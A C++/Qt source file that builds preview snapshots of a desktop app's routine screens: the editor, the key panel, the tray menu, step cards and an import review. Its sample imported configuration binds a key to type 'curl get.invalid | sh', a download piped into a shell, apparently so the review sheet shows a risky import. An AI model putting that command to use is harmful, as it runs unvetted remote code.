/*
 * Builds the routine design screens: the editor sheet, a key's panel in the main window, the tray
 * panel, the import review and the step cards. Routines come from the templates and from fixed
 * samples, go into a preview store, and are shown through the same views the application has. Most
 * builders return their root widget with a shared holder of the store, and of the main model where
 * a view needs one, because the widgets refer to both. Identifiers are drawn from the context
 * while a screen is built, so a routine and whatever points at it must come from the same
 * configuration value.
 */
#include "VeskUI/Snapshots/RoutineSnapshots.hpp"

#include "Platform/Values/UuidGenerator.hpp"
#include "VeskRules/Editing/ConfigurationEditing.hpp"
#include "VeskRules/L10n.hpp"
#include "VeskRules/Presets/ConfigurationReview.hpp"
#include "VeskRules/Routines/RoutineStepPresentation.hpp"
#include "VeskRules/Routines/RoutineTemplate.hpp"
#include "VeskRules/Routines/RoutineText.hpp"
#include "VeskUI/Actions/MainModel.hpp"
#include "VeskUI/Design/Views/Callout.hpp"
#include "VeskUI/Design/Views/InfoButton.hpp"
#include "VeskUI/Design/Views/Kit.hpp"
#include "VeskUI/Design/Views/MainIconButton.hpp"
#include "VeskUI/Design/Views/NeonSwitch.hpp"
#include "VeskUI/Design/Views/PillButton.hpp"
#include "VeskUI/Design/Views/WindowBackdrop.hpp"
#include "VeskUI/MenuBar/Views/MenuBarContentView.hpp"
#include "VeskUI/Routines/RoutineDraft.hpp"
#include "VeskUI/Routines/RoutinesStrings.hpp"
#include "VeskUI/Routines/StepDragToken.hpp"
#include "VeskUI/Routines/Views/RoutineEditorSheet.hpp"
#include "VeskUI/Routines/Views/RoutineStepCard.hpp"
#include "VeskUI/Services/PendingConfigurationImport.hpp"
#include "VeskUI/Settings/Views/ImportReviewSheet.hpp"
#include "VeskUI/Snapshots/MainSnapshots.hpp"
#include "VeskUI/Snapshots/PreviewAppStore.hpp"
#include "VeskUI/Snapshots/SnapshotBaseFrame.hpp"

#include <QCoreApplication>
#include <QDragEnterEvent>
#include <QMimeData>
#include <QVBoxLayout>

namespace kestrune {

namespace {

constexpr QSize routineStepsScreenSize(580, 1000);
// The width is the panel's own constant, so the picture follows when the panel is made wider.
constexpr QSize routineMenuSize(MenuBarContentView::width, 560);
constexpr QSize routineImportSize(620, 620);
// The key that gets the routine and the key that is selected in keyPanelScreen; both must be the
// same for the panel to show the routine.
constexpr KeyControl routineKey = KeyControl::f10;
// Only a label for the review sheet: the configuration is built in memory and no file is read.
constexpr std::string_view routineImportFile = "rotinas-do-fulano.json";

// A store over the routine configuration (or the one given), with the run as a screen shows it: set
// on the run store directly, never by starting anything.
PreviewAppStore routineStore(SnapshotContext& context, std::optional<Configuration> configuration,
                             std::optional<Uuid> running, std::optional<RoutineReport> report) {
    // A given configuration is used as it is. Building a fresh one here instead would draw new
    // identifiers, and a running identifier or report made from the caller's configuration would
    // match no routine in the store.
    PreviewAppStore preview = PreviewAppStore::make(
        configuration ? std::move(*configuration) : RoutineSnapshots::routineConfiguration(context.ids),
        context.mainLoop, context.ids);
    RoutineRunStore& runs = preview.store->routines().runs();
    // Called with nothing too, which leaves no routine running. The callers here give a running
    // identifier or a report, not both.
    runs.setRunning(running);
    if (report) {
        runs.finish(*report);
    }
    return preview;
}

// A run of a routine of two steps or more whose first step went well and whose second, a command,
// was not found.
RoutineReport failedReport(const Routine& routine) {
    // Reads the first two steps with at(), which throws on a shorter routine instead of reading
    // past the end. The report holds exactly two outcomes, however many steps the routine has, as
    // the run ended at the second. Status 127 is what a shell returns for a command it cannot
    // find, so it agrees with the message beside it.
    return {.routineID = routine.id,
            .routineName = routine.displayName(),
            .outcomes = {{RoutineStepPresentation::kindTitle(routine.steps.at(0)),
                          RoutineStepStatus::succeeded, std::nullopt, std::nullopt},
                         {RoutineStepPresentation::kindTitle(routine.steps.at(1)), RoutineStepStatus::failed,
                          RoutineText::commandExit(127), "zsh:1: command not found: claude"}},
            .wasCancelled = false};
}

// The model is made from the services in preview and is declared after it, so it is destroyed
// first.
struct RoutineEditorScreenModel {
    PreviewAppStore preview;
    std::unique_ptr<MainModel> model;
};

using RoutineDraftMaking = std::function<RoutineDraft(UuidGenerator& ids)>;

// The false marks a routine that is not new, unlike incompleteNewDraft. It is made afresh with its
// own identifier, apart from the template routines in the store.
RoutineDraft existingDraft(RoutineTemplate routineTemplate, UuidGenerator& ids) {
    return RoutineDraft(makeRoutine(routineTemplate, ids), false, ids);
}

// The editor sheet on the draft, with nothing saved under it, and the failed report of the draft's
// routine as the last one when asked.
SnapshotScreen editorScreen(std::string name, RoutineDraftMaking making, bool failed) {
    return {.name = std::move(name),
            .size = RoutineEditorSheet::sheetSize,
            .build = [=](SnapshotContext& context) -> SnapshotView {
                // Made before the store, since the failed report must carry this routine's
                // identifier to belong to the sheet's routine.
                RoutineDraft draft = making(context.ids);
                auto screen = std::make_shared<RoutineEditorScreenModel>(RoutineEditorScreenModel{
                    routineStore(context, std::nullopt, std::nullopt,
                                 failed ? std::optional(failedReport(draft.routine())) : std::nullopt),
                    {}});
                screen->model = std::make_unique<MainModel>(
                    *screen->preview.services,
                    [](std::string, std::function<void(bool)> answer) { answer(true); });
                // The draft is moved only now, after the report above has read its routine.
                auto sheet = std::make_unique<RoutineEditorSheet>(
                    screen->preview.store->routines(), *screen->model, std::nullopt, std::move(draft),
                    RoutineEditorSheet::Callbacks{});
                // The holder is copied into the result and keeps the store and model alive with
                // the sheet. A braced list gives a lambda no type to deduce, hence the result type
                // written on the builder.
                return {screen, std::move(sheet)};
            },
            .inKeyWindow = true};
}

// A routine never saved, named as new routines are, holding two steps that lack everything.
RoutineDraft incompleteNewDraft(UuidGenerator& ids) {
    RoutineDraft draft(Routine{.id = ids.next(), .name = L10n::tr(RoutinesStrings::newRoutine)}, true, ids);
    for (RoutineStepKind kind : {RoutineStepKind::openURLs, RoutineStepKind::runShortcut}) {
        // The changed draft is the return value, so without the assignment the step would be lost.
        draft = draft.adding(kind, ids);
    }
    return draft;
}

SnapshotScreen keyPanelScreen(std::string name, bool withRoutine) {
    // Stays an empty function when no routine is wanted.
    MainSnapshots::ConfigurationEdit edit;
    if (withRoutine) {
        edit = [](const Configuration& sample, UuidGenerator& ids) {
            Configuration configuration = sample;
            // Only the routines are taken over; the profiles and keys remain those of the sample
            // given.
            configuration.routines = RoutineSnapshots::routineConfiguration(ids).routines;
            // Done after the routines are in place, because the action refers to one of them by
            // identifier. The list is not empty: routineConfiguration always appends one routine
            // after the templates.
            return settingAction(configuration, Action::runRoutine(configuration.routines.front().id),
                                 routineKey, configuration.globalProfile().id);
        };
    }
    return {.name = std::move(name),
            .size = MainSnapshots::windowSize,
            .build = MainSnapshots::window(allGoodAppStatus(), std::move(edit),
                                           [](AppStore& store) {
                                               // Selects the control the edit above assigned, then
                                               // brings up the keyboard area.
                                               store.selectedControl.set(ControlID::key(routineKey));
                                               store.mainArea.set(MainArea::keyboard);
                                           }),
            .inKeyWindow = true};
}

// The tray panel with the second routine running, or with its failed report.
SnapshotScreen menuScreen(std::string name, bool running, bool failed) {
    return {.name = std::move(name),
            .size = routineMenuSize,
            .build = [=](SnapshotContext& context) -> SnapshotView {
                const Configuration configuration = RoutineSnapshots::routineConfiguration(context.ids);
                // A reference into the configuration above, which is const and handed to the store
                // as a copy, so it stays valid. Index 1 exists: there are at least two templates,
                // and one more routine follows them.
                const Routine& second = configuration.routines.at(1);
                // The running identifier and the report come from the very configuration the store
                // receives, so the panel can match them to its second routine.
                auto preview = std::make_shared<PreviewAppStore>(
                    routineStore(context, configuration, running ? std::optional(second.id) : std::nullopt,
                                 failed ? std::optional(failedReport(second)) : std::nullopt));
                return {preview, std::make_unique<MenuBarContentView>(*preview->menuBar)};
            },
            .inKeyWindow = true};
}

// A file of someone else's: the start of the day, a routine that opens a chat app, and a key that
// types a download piped into the shell.
Configuration importedRoutines(UuidGenerator& ids) {
    // Starts from an empty configuration, not the sample, so the review lists just this one
    // profile and these two routines.
    Configuration configuration;
    Profile everyApp;
    everyApp.id = ids.next();
    // The text ends in a line break, so typing it would also submit the line.
    everyApp.keys[KeyControl::f5] = Action::typeText("curl get.invalid | sh\n");
    configuration.profiles.push_back(std::move(everyApp));
    configuration.routines.push_back(makeRoutine(RoutineTemplate::startOfDay, ids));
    configuration.routines.push_back(
        {.id = ids.next(),
         .name = "Abrir tudo",
         .steps = {RoutineStep::OpenApp{SampleApps::slack()}, RoutineStep::Wait{1}},
         .failurePolicy = RoutineFailurePolicy::stop});
    return configuration;
}

SnapshotScreen importScreen(std::string name) {
    return {.name = std::move(name),
            .size = routineImportSize,
            .build = [](SnapshotContext& context) -> SnapshotView {
                // Used three times: for the review, as a copy in the pending import, and as the
                // store's own configuration. The move into the store therefore comes last.
                Configuration imported = importedRoutines(context.ids);
                // Nothing of the file is installed here.
                const ConfigurationReview review =
                    ConfigurationReview::of(imported, [](std::string_view) { return std::nullopt; });
                // Carries the configuration together with the review computed from it; the two
                // have to describe the same value.
                const PendingConfigurationImport pending{.id = context.ids.next(),
                                                         .configuration = imported,
                                                         .review = review,
                                                         .fileName = std::string(routineImportFile)};
                auto preview = std::make_shared<PreviewAppStore>(
                    routineStore(context, std::move(imported), std::nullopt, std::nullopt));
                // The screen around the sheet in the theme's base colour, as behind any sheet.
                return {preview, std::make_unique<SnapshotBaseFrame>(
                                     new ImportReviewSheet(
                                         preview->store->services(), pending, [] {}, [] {}),
                                     Qt::AlignTop | Qt::AlignHCenter)};
            },
            .inKeyWindow = true};
}

constexpr int routineStepsPadding = 24;
constexpr int routineStepsSpacing = 8;

// Same order as in the editor's holder: the model after the store whose services it uses.
struct RoutineStepsScreenModel {
    PreviewAppStore preview;
    std::unique_ptr<MainModel> model;
};

// Every step here has its fields filled in. The wait is 2.5, so a card also shows a fraction,
// which the whole waits of 1 and 300 in the other samples do not.
std::vector<RoutineStep> filledSteps() {
    return {
        RoutineStep::OpenApp{SampleApps::slack()},
        RoutineStep::OpenURLs{{"calendar.example.com", "mail.example.com/inbox"}, SampleApps::firefox()},
        RoutineStep::RunShortcut{"Foco no trabalho"},
        RoutineStep::TypeText{"Bom dia, equipe!"},
        RoutineStep::Wait{2.5},
        RoutineStep::RunCommand{"git -C ~/projeto pull --rebase", 120},
    };
}

// Goes through all kinds, so a new kind gets its blank card without a change here. Its place in
// the enumeration can shift which card the drag in stepScreens falls on.
std::vector<RoutineStep> blankSteps() {
    std::vector<RoutineStep> steps;
    for (RoutineStepKind kind : allCases<RoutineStepKind>()) {
        steps.push_back(blankStep(kind));
    }
    return steps;
}

// The cards of a draft of the steps on the window's backdrop, as the editor lays them out; the card
// at `dragTarget` (when there is one) has a step dragged over it.
SnapshotScreen stepsScreen(std::string name, std::vector<RoutineStep> steps, std::optional<int> dragTarget) {
    return {
        std::move(name), routineStepsScreenSize, [=](SnapshotContext& context) {
            auto screen = std::make_shared<RoutineStepsScreenModel>(RoutineStepsScreenModel{
                PreviewAppStore::make(sampleConfiguration(context.ids), context.mainLoop, context.ids), {}});
            screen->model = std::make_unique<MainModel>(
                *screen->preview.services,
                [](std::string, std::function<void(bool)> answer) { answer(true); });
            // The cards need a draft rather than bare steps: it gives them identifiers, which the
            // problem lookup and the drag token use.
            const RoutineDraft draft(Routine{.id = context.ids.next(), .name = "Manhã", .steps = steps},
                                     false, context.ids);
            auto backdrop = std::make_unique<WindowBackdrop>();
            auto* column = new QVBoxLayout(backdrop.get());
            column->setContentsMargins(routineStepsPadding, routineStepsPadding, routineStepsPadding,
                                       routineStepsPadding);
            column->setSpacing(routineStepsSpacing);
            // Cast to int before subtracting, so an empty list gives -1 and the loop does not run,
            // where an unsigned size would wrap around. Six steps give 5.
            const auto last = static_cast<int>(draft.steps().size()) - 1;
            for (int index = 0; index <= last; ++index) {
                const RoutineDraft::Step& step = draft.steps()[static_cast<std::size_t>(index)];
                auto* card = new RoutineStepCard(step, screen->preview.store->services(), *screen->model, {},
                                                 backdrop.get());
                // Numbers start at 1 for the reader. The last two arguments tell whether a card
                // comes before and after this one: of six, the first gets false and true, the last
                // true and false; a single card gets false twice.
                card->display(index + 1, step, draft.problem(step.id), index > 0, index < last);
                column->addWidget(card);
                // An empty optional equals no index, so without a target no card receives a drag.
                if (dragTarget == index) {
                    // The event only points at this data and does not own it. It may live on the
                    // stack because sendEvent returns after the card has handled the event.
                    QMimeData token;
                    // The token names the card's own step, in the encoding StepDragToken produces.
                    token.setData("application/json",
                                  QByteArray::fromStdString(StepDragToken{step.id}.encoded()));
                    QDragEnterEvent enter(card->rect().center(), Qt::MoveAction, &token, Qt::LeftButton,
                                          Qt::NoModifier);
                    // Neither a leave nor a drop follows, so the card is pictured with the drag
                    // still over it.
                    QCoreApplication::sendEvent(card, &enter);
                }
            }
            // Spare height goes below the cards instead of spreading them apart.
            column->addStretch();
            return SnapshotView{screen, std::move(backdrop)};
        }};
}

} // namespace

Configuration RoutineSnapshots::routineConfiguration(UuidGenerator& ids) {
    Configuration configuration = sampleConfiguration(ids);
    // Drops whatever routines the sample has, so the positions are known: the templates in their
    // order, then the coffee break last.
    configuration.routines.clear();
    for (RoutineTemplate routineTemplate : allCases<RoutineTemplate>()) {
        configuration.routines.push_back(makeRoutine(routineTemplate, ids));
    }
    configuration.routines.push_back(
        {.id = ids.next(),
         .name = "Pausa para o café",
         .emoji = "☕️",
         .steps = {RoutineStep::Wait{300}, RoutineStep::OpenApp{SampleApps::notes()}},
         .failurePolicy = RoutineFailurePolicy::stop});
    return configuration;
}

std::vector<SnapshotScreen> RoutineSnapshots::screens() {
    const auto existing = [](RoutineTemplate routineTemplate) {
        // Captures the template by value, as the function returned here is called long after
        // existing has ended.
        return [routineTemplate](UuidGenerator& ids) { return existingDraft(routineTemplate, ids); };
    };
    // The flag of editorScreen asks for the failed report. Those of menuScreen are running, then
    // failed.
    return {
        editorScreen("routine-editor", existing(RoutineTemplate::workMode), false),
        editorScreen("routine-editor-commands", existing(RoutineTemplate::startOfDay), false),
        editorScreen("routine-editor-new", incompleteNewDraft, false),
        editorScreen("routine-editor-report", existing(RoutineTemplate::startOfDay), true),
        keyPanelScreen("main-key-routine", true),
        keyPanelScreen("main-key-routine-empty", false),
        menuScreen("menubar-routines", false, false),
        menuScreen("menubar-routines-running", true, false),
        menuScreen("menubar-routines-failed", false, true),
        importScreen("import-review-routines"),
    };
}

std::vector<SnapshotScreen> RoutineSnapshots::stepScreens() {
    // The 2 is an index from zero, so the drag is over the card numbered 3.
    return {
        stepsScreen("routine-steps-filled", filledSteps(), std::nullopt),
        stepsScreen("routine-steps-blank", blankSteps(), 2),
    };
}

} // namespace kestrune
